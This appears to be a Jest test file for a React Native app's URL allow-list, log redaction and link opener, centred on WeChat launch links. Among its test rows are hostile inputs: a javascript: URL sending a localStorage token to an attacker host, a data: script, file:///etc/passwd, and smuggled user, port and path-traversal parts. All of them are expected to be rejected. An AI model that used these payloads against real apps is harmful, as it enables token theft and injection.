import { Linking } from 'react-native';

import { config } from '@/config';

import { isAllowedLink, isGameLaunchLink, linkForLog } from './links';
import { canOpenURL, openURL } from './native';

const LAUNCH = 'weixin://dl/business/?appid=wxa1&query=fromApp%3DeyJjZXJ0IjoiYyJ9';

describe('launch links', () => {
  it.each<[string, unknown, boolean]>([
    ['the WeChat launch link', LAUNCH, true],
    ['without the trailing slash', 'weixin://dl/business?t=1', true],
    [
      'javascript:',
      "javascript:fetch('http://attacker/steal?t='+localStorage.getItem('token'))",
      false,
    ],
    ['javascript: in capitals', 'JAVASCRIPT:alert(1)', false],
    ['data:', 'data:text/html,<script>alert(1)</script>', false],
    ['file:', 'file:///etc/passwd', false],
    ['blob:', 'blob:http://localhost/abc', false],
    ['vbscript:', 'vbscript:msgbox(1)', false],
    ['a web page', 'https://attacker.example/?weixin://dl/business/', false],
    ['another WeChat host', 'weixin://officialaccounts/?x=1', false],
    ['another WeChat path', 'weixin://dl/scan', false],
    ['a path that climbs out', 'weixin://dl/business/../officialaccounts?x', false],
    ['an encoded slash in the host', 'weixin://dl%2Fbusiness/?x', false],
    ['a user part', 'weixin://attacker@dl/business/?x', false],
    ['a port', 'weixin://dl:99/business/?x', false],
    ['the client own deep link', 'palvex://app/s/7', false],
    ['another app', 'alipays://platformapi/startapp?appId=1', false],
    ['sms:', 'sms:10086?body=x', false],
    ['a blank in front', ' weixin://dl/business/?t=1', false],
    ['empty', '', false],
    ['no text', 7, false],
  ])('%s: a game launch link %p', (_, url, allowed) => {
    expect(isGameLaunchLink(url)).toBe(allowed);
    // No row here is one of the client's own phone or download links, so both checks must give the
    // same answer.
    expect(isAllowedLink(url)).toBe(allowed);
  });

  // These links pass `isAllowedLink` without being launch links. The `/../x` row shows that
  // starting with an allowed download address is not enough.
  it.each<[string, boolean]>([
    ['tel:13800000000', true],
    ['tel:+86 138-0000-0000', true],
    ['tel:400 800 1234', true],
    ['tel:', false],
    ['tel:*21*1234#', false],
    ['tel:138?body=x', false],
    [config.APK_DOWNLOAD_URL, true],
    [config.IOS_DOWNLOAD_URL, true],
    [`${config.APK_DOWNLOAD_URL}/../x`, false],
    ['https://attacker.example/download/android', false],
  ])('the client own link %s: allowed %p', (url, allowed) => {
    expect(isAllowedLink(url)).toBe(allowed);
  });

  it.each<[unknown, string]>([
    [LAUNCH, 'weixin://dl/business/'],
    ['https://user:pw@h.example:8443/p/a?token=x#f', 'https://h.example:8443/p/a'],
    ["javascript:fetch('http://attacker/steal?t='+x)", 'javascript:'],
    ['tel:13800000000', 'tel:'],
    ['not a link', '(not a link)'],
    [null, '(object)'],
  ])('%p is logged as %p', (url, text) => {
    expect(linkForLog(url)).toBe(text);
  });
});

describe('the URL opener', () => {
  let logSpy: jest.SpyInstance;
  let open: jest.SpyInstance;
  beforeEach(() => {
    logSpy = jest.spyOn(console, 'log').mockImplementation(() => undefined);
    open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  });
  afterEach(() => {
    logSpy.mockRestore();
    open.mockRestore();
  });
  const lines = () => logSpy.mock.calls.map((c) => String(c[0]));

  it('refuses an unexpected link before any opener, logging no query', async () => {
    const evil = "javascript:fetch('http://attacker/steal?t='+localStorage.getItem('token'))";
    expect(await canOpenURL(evil)).toBe(false);
    expect(await openURL(evil)).toBe(false);
    expect(open).not.toHaveBeenCalled();
    // Exactly one line for the two refused calls together, ending at the scheme.
    expect(lines()).toEqual([expect.stringMatching(/打开地址被拒绝 javascript:$/)]);
  });

  it('hands an expected link over, and logs only the error name when the system refuses it', async () => {
    expect(await openURL(LAUNCH)).toBe(true);
    expect(open).toHaveBeenCalledWith(LAUNCH);
    // Rejects the next call only. The message carries the whole link, query included, so the
    // `TypeError$` ending below proves that the message stays out of the log.
    open.mockRejectedValueOnce(new TypeError(`Could not open ${LAUNCH}`));
    expect(await openURL(LAUNCH)).toBe(false);
    // The first, successful opening added no line.
    expect(lines()).toEqual([
      expect.stringMatching(/打开地址失败 weixin:\/\/dl\/business\/ TypeError$/),
    ]);
  });
});
